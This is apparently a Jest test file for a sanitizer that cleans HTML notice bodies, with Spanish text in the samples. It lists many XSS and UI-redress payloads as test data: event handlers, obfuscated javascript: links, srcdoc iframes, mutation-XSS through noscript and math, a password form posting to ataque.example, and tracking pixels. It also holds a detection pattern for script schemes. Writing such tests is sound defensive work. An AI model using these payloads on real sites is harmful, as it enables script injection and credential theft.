/*
 * Passes notice bodies through `htmlAvisoSeguro` and inspects the elements that come out: scripts,
 * links, inline styles and pictures. Most cases go through `shown`, which purifies a body and
 * parses the result into a box, and then query that box for what must be gone and what must
 * remain. A fixed backend address is used there, so the picture cases do not depend on the app's
 * configuration.
 */
import { htmlAvisoSeguro } from './aviso-html';

/**
 * Pictures are kept by origin, that is scheme, host and port together, so the addresses expected
 * to survive below must start with exactly this.
 */
const BACKEND = 'https://api.example';

/** Parses the purified HTML the way `[innerHTML]` will, so the checks read elements, not strings. */
function shown(html: string): HTMLElement {
  // The box is never attached to the page, so the checks read attributes and `element.style`, not
  // computed styles.
  const box = document.createElement('div');
  box.innerHTML = htmlAvisoSeguro(html, BACKEND);
  return box;
}

/** Every attribute left in the purified HTML whose value could run script or load a document. */
function activeContent(box: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of Array.from(box.querySelectorAll('*'))) {
    for (const { name, value } of Array.from(element.attributes)) {
      // Browsers ignore case, leading spaces, and tabs or line breaks inside a scheme. Removing
      // them first turns " JaVa", a tab and "ScRiPt:" into "javascript:", which the pattern below
      // can then match.
      const address = value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      // The "on" prefix covers every event handler, such as `onerror` or `ontoggle`, without a
      // list to keep up to date.
      if (name.startsWith('on') || name === 'srcdoc' || name === 'formaction' || name === 'action')
        found.push(`${element.tagName} ${name}`);
      // The value is tested whatever the attribute's name, so a script address left in an
      // unexpected attribute is reported too.
      if (/^(javascript|vbscript):|^data:text\/html/.test(address)) found.push(`${element.tagName} ${name}=${value}`);
    }
  }
  return found;
}

describe('htmlAvisoSeguro on hostile notice bodies', () => {
  // Each row gives a title, the body, and the tags that must be absent afterwards, separated by a
  // comma and a space. Rows that name no tag are about an attribute or address, and the element
  // itself may stay.
  it.each([
    ['a script element', '<p>Hola</p><script>window.pwned = 1</script>', 'script'],
    ['a script with a source', '<script src="https://ataque.example/x.js"></script><p>Hola</p>', 'script'],
    ['a picture whose error handler runs', '<p>Hola</p><img src=x onerror="window.pwned = 1">', ''],
    ['an svg with an onload handler', '<p>Hola</p><svg onload="window.pwned = 1"><circle r="4"/></svg>', 'svg'],
    ['a javascript: link', '<p>Hola</p><a href="javascript:window.pwned = 1">pulse</a>', ''],
    ['an inline document hidden by spaces and case', '<p>Hola</p><img src=" DaTa:text/html,<b>x</b>">', ''],
    [
      'a javascript: link hidden by case, spaces and entities',
      '<p>Hola</p><a href=" JaVa&#x09;ScRiPt:window.pwned = 1">pulse</a>',
      '',
    ],
    ['a vbscript: link', '<p>Hola</p><a href="vbscript:msgbox(1)">pulse</a>', ''],
    [
      'a data:text/html link',
      '<p>Hola</p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">pulse</a>',
      '',
    ],
    [
      'a data:text/html picture',
      '<p>Hola</p><img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
      '',
    ],
    ['an iframe with srcdoc', '<p>Hola</p><iframe srcdoc="<script>parent.pwned = 1</script>"></iframe>', 'iframe'],
    ['an iframe with a javascript: source', '<p>Hola</p><iframe src="javascript:parent.pwned = 1"></iframe>', 'iframe'],
    ['a frameset', '<p>Hola</p><frameset><frame src="https://ataque.example"></frameset>', 'frame'],
    ['an object', '<p>Hola</p><object data="https://ataque.example/x.swf"></object>', 'object'],
    ['an embed', '<p>Hola</p><embed src="https://ataque.example/x.swf">', 'embed'],
    [
      "a form that posts the reader's data away",
      '<p>Hola</p><form action="https://ataque.example"><input name="pw" type="password"><button>Enviar</button></form>',
      'form, input, button',
    ],
    ['a button with a formaction', '<p>Hola</p><button formaction="javascript:alert(1)">x</button>', 'button'],
    ['a base that redirects every relative address', '<base href="https://ataque.example/"><p>Hola</p>', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://ataque.example"><p>Hola</p>', 'meta'],
    ['a style sheet that restyles the whole app', '<style>body { display: none }</style><p>Hola</p>', 'style'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://ataque.example/x.css"><p>Hola</p>', 'link'],
    [
      'mutation through a noscript title',
      '<p>Hola</p><noscript><p title="</noscript><img src=x onerror=window.pwned=1>">',
      '',
    ],
    [
      'a math element smuggling a script',
      '<p>Hola</p><math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1>',
      'math',
    ],
    ['a details element that runs on toggle', '<p>Hola</p><details open ontoggle="window.pwned = 1">x</details>', ''],
  ])('%s runs nothing and keeps the text', (_, hostile, goneTags) => {
    const box = shown(hostile);
    // Comparing with an empty list, not a count, makes a failure print the element and attribute
    // that got through.
    expect(activeContent(box)).toEqual([]);
    // "form, input, button" makes three queries. `filter(Boolean)` drops empty names, because
    // `querySelector` throws on an empty selector.
    for (const tag of goneTags.split(', ').filter(Boolean)) expect(box.querySelector(tag)).toBeNull();
    // In some rows the removed element comes before the paragraph, so this also proves that
    // dropping it does not take the following text along.
    expect(box.querySelector('p')?.textContent).toBe('Hola');
  });

  it('keeps the formatting a notice is written with', () => {
    // The picture must share its origin with `BACKEND`; from any other host the purifier would
    // remove the whole element.
    const body =
      '<p>El <strong>viernes</strong> y el <em>sábado</em>:</p><ul><li>uno</li></ul><ol><li>dos</li></ol>' +
      '<p style="color: rgb(200, 0, 0)">rojo</p><img src="https://api.example/imagenes/abc" alt="Portal">';
    const box = shown(body);
    expect(box.querySelector('strong')?.textContent).toBe('viernes');
    expect(box.querySelector('em')?.textContent).toBe('sábado');
    expect(box.querySelectorAll('li')).toHaveLength(2);
    // Only the red paragraph has a style attribute, so `p[style]` skips the first one.
    expect(box.querySelector<HTMLElement>('p[style]')?.style.color).toBe('rgb(200, 0, 0)');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://api.example/imagenes/abc');
  });

  it.each([['https://www.ayuntamiento.example/cortes'], ['mailto:oficina@portavel.test'], ['tel:+34600900112']])(
    'a link to %s opens outside the app with no hold on it',
    (href) => {
      // The `_self` written here is dropped as a forbidden attribute, and only afterwards does the
      // purifier's hook set `_blank` and `rel`. Set any earlier, the new target would be dropped
      // as well.
      const link = shown(`<a href="${href}" target="_self">enlace</a>`).querySelector('a')!;
      expect(link.getAttribute('href')).toBe(href);
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    },
  );

  // The `data:image/png;` prefix is accepted before origins are compared, so an inline picture
  // needs no backend address.
  it('keeps inline pictures, which cannot run anything', () => {
    const src = 'data:image/png;base64,iVBORw0KGgo=';
    expect(shown(`<img src="${src}">`).querySelector('img')?.getAttribute('src')).toBe(src);
  });

  // The last column lists declarations that must survive, with values as the browser writes them
  // back: `#fff` is expected as `rgb(255, 255, 255)`. Shorthands are judged side by side: in
  // `margin:-200px 0 0 0` the top fails for its minus sign, while the left side stays as `0px`.
  it.each([
    [
      'a link covering the whole screen',
      '<a href="https://ataque.example" style="position:fixed;inset:0;z-index:99999;background:#fff">Su sesión ha caducado</a>',
      { 'background-color': 'rgb(255, 255, 255)' },
    ],
    [
      'an absolutely placed box over the app',
      '<div style="position:absolute;top:-400px;left:0;width:100vw;height:100vh;color:red">x</div>',
      { color: 'red' },
    ],
    [
      'a transform that moves the text out of the card',
      '<p style="transform:translateY(-300px);font-weight:bold">x</p>',
      { 'font-weight': 'bold' },
    ],
    [
      'a background picture from elsewhere, a read receipt',
      '<p style="background-image:url(https://espia.example/visto.gif);color:#333">x</p>',
      { color: 'rgb(51, 51, 51)' },
    ],
    ['a background shorthand with an address', '<p style="background:url(https://espia.example/v.gif) red">x</p>', {}],
    ['a colour through a variable', '<p style="color:var(--ion-color-primary)">x</p>', {}],
    ['a huge font', '<p style="font-size:400px;text-align:center">x</p>', { 'text-align': 'center' }],
    [
      'a negative margin that pulls the text over the screen',
      '<p style="margin:-200px 0 0 0;padding:4px">x</p>',
      { 'padding-left': '4px', 'margin-left': '0px' },
    ],
    ['a huge margin', '<p style="margin-left:2000px">x</p>', {}],
    ['a size beyond the card', '<p style="width:5000px;height:5000px;min-height:100vh">x</p>', {}],
    [
      'an animation and a pointer trap',
      '<p style="animation:gira 1s infinite;pointer-events:none;cursor:none;opacity:0">x</p>',
      {},
    ],
    ['an important colour', '<p style="color:blue !important">x</p>', { color: 'blue' }],
  ])('%s keeps only what formats text', (_, hostile, kept: Record<string, string>) => {
    const element = shown(hostile).firstElementChild as HTMLElement;
    for (const [name, value] of Object.entries(kept)) expect(element.style.getPropertyValue(name)).toBe(value);
    // Properties that could move, resize, cover or hide things. Each must be gone unless the row
    // expects it.
    for (const name of [
      'position',
      'inset',
      'top',
      'z-index',
      'transform',
      'width',
      'height',
      'min-height',
      'font-size',
      'margin-top',
      'margin-left',
      'background-image',
      'animation-name',
      'pointer-events',
      'opacity',
      'cursor',
    ]) {
      // `margin-left` is the name this exception serves: it stays as `0px` in the negative margin
      // row, but must vanish when it is 2000px, above the 32px limit.
      if (!(name in kept)) expect(element.style.getPropertyValue(name)).toBe('');
    }
    // Reads the raw attribute, so an address, variable or priority is caught under any property,
    // listed above or not. When no declaration is left the attribute itself is gone, and
    // `getAttribute` gives null.
    expect(element.getAttribute('style') ?? '').not.toMatch(/url\(|var\(|important/);
    // Losing its styles must not cost the element its text.
    expect(element.textContent?.length).toBeGreaterThan(0);
  });

  it('keeps the text formatting a notice may carry, within its limits', () => {
    // The lengths lie within the limits: 1.25em counts as 20px, between 8 and 32 for a font, and
    // 1em of padding as 16px, under 32. Values are compared word for word below, so they must be
    // written the way the browser gives them back.
    const style =
      'color: rgb(200, 0, 0); background-color: yellow; font-weight: 700; font-style: italic; font-size: 1.25em; ' +
      'text-align: justify; text-decoration: underline; margin-top: 8px; padding-left: 1em; list-style-type: square';
    const kept = shown(`<p style="${style}">x</p>`).querySelector('p')!;
    // The input doubles as the list of expected values, so its declarations must be separated by
    // exactly "; " and names from values by ": ".
    for (const declaration of style.split('; ')) {
      const [name, value] = declaration.split(': ') as [string, string];
      expect(kept.style.getPropertyValue(name)).toBe(value);
    }
  });

  // The number is how many pictures remain. Port 8443 makes a different origin, and a relative
  // address cannot be parsed without a base, so both pictures go. In the `srcset` row the
  // picture's own `src` is the backend's, so it stays and loses only the other attribute.
  it.each([
    [
      'a picture from another host, which would tell it who reads',
      '<p>Hola</p><img src="https://espia.example/pixel.gif" alt="x">',
      0,
    ],
    [
      "a picture from another port of the backend's host",
      '<p>Hola</p><img src="https://api.example:8443/imagenes/a">',
      0,
    ],
    ['a picture with a relative address', '<p>Hola</p><img src="/imagenes/a">', 0],
    [
      'a picture set from elsewhere',
      '<p>Hola</p><img src="https://api.example/imagenes/a" srcset="https://espia.example/x.gif 2x">',
      1,
    ],
    [
      'a table background from elsewhere',
      '<p>Hola</p><table background="https://espia.example/x.gif"><tr><td>x</td></tr></table>',
      0,
    ],
  ])('%s is not fetched', (_, hostile, pictures) => {
    const box = shown(hostile);
    expect(box.querySelectorAll('img')).toHaveLength(pictures);
    for (const element of Array.from(box.querySelectorAll('*'))) {
      // The count alone would miss a foreign address left in `srcset` or in a table's
      // `background`, so every attribute is searched.
      for (const { value } of Array.from(element.attributes)) expect(value).not.toContain('espia.example');
    }
    expect(box.querySelector('p')?.textContent).toBe('Hola');
  });

  it.each([[''], [null], [undefined]])('an empty body (%s) shows nothing', (empty) => {
    // No backend address is passed: an absent body returns before that address is parsed, and
    // gives a string, not null.
    expect(htmlAvisoSeguro(empty)).toBe('');
  });
});
